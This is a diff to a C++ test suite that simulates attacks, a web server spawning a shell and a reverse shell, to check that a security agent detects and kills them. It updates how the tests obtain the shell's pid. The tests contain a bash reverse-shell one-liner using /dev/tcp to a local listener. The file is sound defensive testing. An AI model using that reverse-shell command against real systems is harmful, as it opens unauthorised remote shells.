@@ -392,12 +392,26 @@ class AttackSimulationTest : public ::testing::Test {
     if (::geteuid() != 0) GTEST_SKIP() << "attack simulations need root";
   }
 
-  // nginx (a copy of bash) starts a shell; returns the family and the shell's pid.
-  std::pair<std::unique_ptr<Attack>, int> web_shell(const std::string& name) {
+  // nginx (a copy of bash) starts a shell; returns the family and the shell's
+  // pid, as the agent reported it: at a raised level the shell may be killed
+  // before the test could see it in the process table.
+  std::pair<std::unique_ptr<Attack>, int> web_shell(Agent& agent, const std::string& name) {
     auto attack = std::make_unique<Attack>(
         std::vector<std::string>{bin_->path("nginx"), "-c", "sh -c 'sleep 300; true'; sleep 300"},
         work_->path(), name);
-    int shell = child_named(attack->child.pid(), "sh");
+    const int nginx = attack->child.pid();
+    int shell = 0;
+    wait_until(
+        [&] {
+          for (const auto& m : agent.matches("web_server_spawns_shell")) {
+            if (m["data"]["matched_events"][0]["ppid"] == nginx) {
+              shell = m["data"]["root_pid"].get<int>();
+              return true;
+            }
+          }
+          return false;
+        },
+        std::chrono::seconds(30));
     return {std::move(attack), shell};
   }
 
@@ -421,7 +435,7 @@ TEST_F(AttackSimulationTest, WebServerShellAtMonitorAndAnnihilation) {
     AuditRulesGuard audit_guard;
     Agent agent(*server_, level);
     ASSERT_TRUE(agent.wait_ready()) << agent.output();
-    auto [attack, shell] = web_shell("web-" + level);
+    auto [attack, shell] = web_shell(agent, "web-" + level);
     ASSERT_GT(shell, 0);
     ASSERT_TRUE(agent.wait_match("web_server_spawns_shell", shell)) << agent.output();
     auto match = agent.matches("web_server_spawns_shell", shell).front();
@@ -477,7 +491,7 @@ TEST_F(AttackSimulationTest, AttacksAtLevelAll) {
 
   // web_server_spawns_shell: the shell is killed, nginx is not.
   {
-    auto [attack, shell] = web_shell("web-all");
+    auto [attack, shell] = web_shell(agent, "web-all");
     ASSERT_GT(shell, 0);
     may_be_killed.insert(shell);
     ASSERT_TRUE(agent.wait_match("web_server_spawns_shell", shell)) << agent.output();
@@ -506,9 +520,6 @@ TEST_F(AttackSimulationTest, AttacksAtLevelAll) {
     const std::string port = std::to_string(ntohs(addr.sin_port));
     Attack attack({"bash", "-c", "bash -i >& /dev/tcp/127.0.0.1/" + port + " 0>&1; true"}, work,
                   "reverse");
-    int shell = child_named(attack.child.pid(), "bash");
-    ASSERT_GT(shell, 0);
-    may_be_killed.insert(shell);
     may_be_killed.insert(attack.child.pid());
     ASSERT_TRUE(agent.wait_match("reverse_shell_connection")) << agent.output();
     // The outer shell's command line and the interactive shell (with the
@@ -521,8 +532,8 @@ TEST_F(AttackSimulationTest, AttacksAtLevelAll) {
           << m.dump();
       may_be_killed.insert(root);
       EXPECT_TRUE(wait_until([&] { return agent.killed().contains(root); })) << agent.output();
+      EXPECT_TRUE(wait_until([&] { return !alive(root); }, std::chrono::seconds(5)));
     }
-    EXPECT_TRUE(wait_until([&] { return !alive(shell); }, std::chrono::seconds(5)));
     ::close(listener);
   }
 
